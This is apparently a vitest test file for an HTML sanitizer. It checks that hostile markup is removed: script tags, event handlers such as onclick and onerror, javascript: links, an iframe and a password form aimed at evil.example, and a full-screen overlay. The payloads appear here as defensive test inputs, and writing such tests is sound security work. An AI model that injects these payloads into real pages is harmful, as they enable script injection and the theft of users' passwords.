import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './sanitize_html';

describe('sanitizeHtml', () => {
  it('keeps the story markup', () => {
    expect(sanitizeHtml('<p>青绿<b>山水</b></p><p>第二段</p>')).toBe('<p>青绿<b>山水</b></p><p>第二段</p>');
  });

  it.each([
    ['a script', '<p>a</p><script>window.hacked = 1</script>', '<p>a</p>'],
    ['an event handler', '<p onclick="steal()">a</p>', '<p>a</p>'],
    ['a javascript: link', '<a href="javascript:steal()">a</a>', '<a>a</a>'],
    ['a style sheet', '<style>body { display: none }</style><p>a</p>', '<p>a</p>'],
    ['an iframe', '<iframe src="https://evil.example"></iframe><p>a</p>', '<p>a</p>'],
    [
      'a form that would post what the user types',
      '<form action="https://evil.example/steal"><input name="pw" type="password"><button>登录</button></form><p>a</p>',
      '登录<p>a</p>',
    ],
    ['a text area and a choice list', '<textarea>x</textarea><select><option>1</option></select><p>a</p>', 'x1<p>a</p>'],
    [
      'a full-screen fixed overlay, keeping its other styles',
      '<div style="position: fixed; inset: 0; z-index: 9999; color: red">x</div>',
      '<div style="inset: 0px; z-index: 9999; color: red;">x</div>',
    ],
    ['sticky positioning', '<p style="position:STICKY">a</p>', '<p>a</p>'],
    ['an svg with a script', '<svg><script>steal()</script><a href="javascript:steal()">x</a></svg>', '<svg><a>x</a></svg>'],
    // The words of a removed control stay, as plain text.
  ])('removes %s', (_label, html, safe) => {
    expect(sanitizeHtml(html)).toBe(safe);
  });

  it('keeps ordinary positioning', () => {
    expect(sanitizeHtml('<span style="position: relative; top: 2px">a</span>')).toBe(
      '<span style="position: relative; top: 2px">a</span>',
    );
  });

  it('makes pictures load lazily and drops their handlers', () => {
    expect(sanitizeHtml('<img src="/a.png" onerror="steal()">')).toBe('<img src="/a.png" loading="lazy">');
  });
});
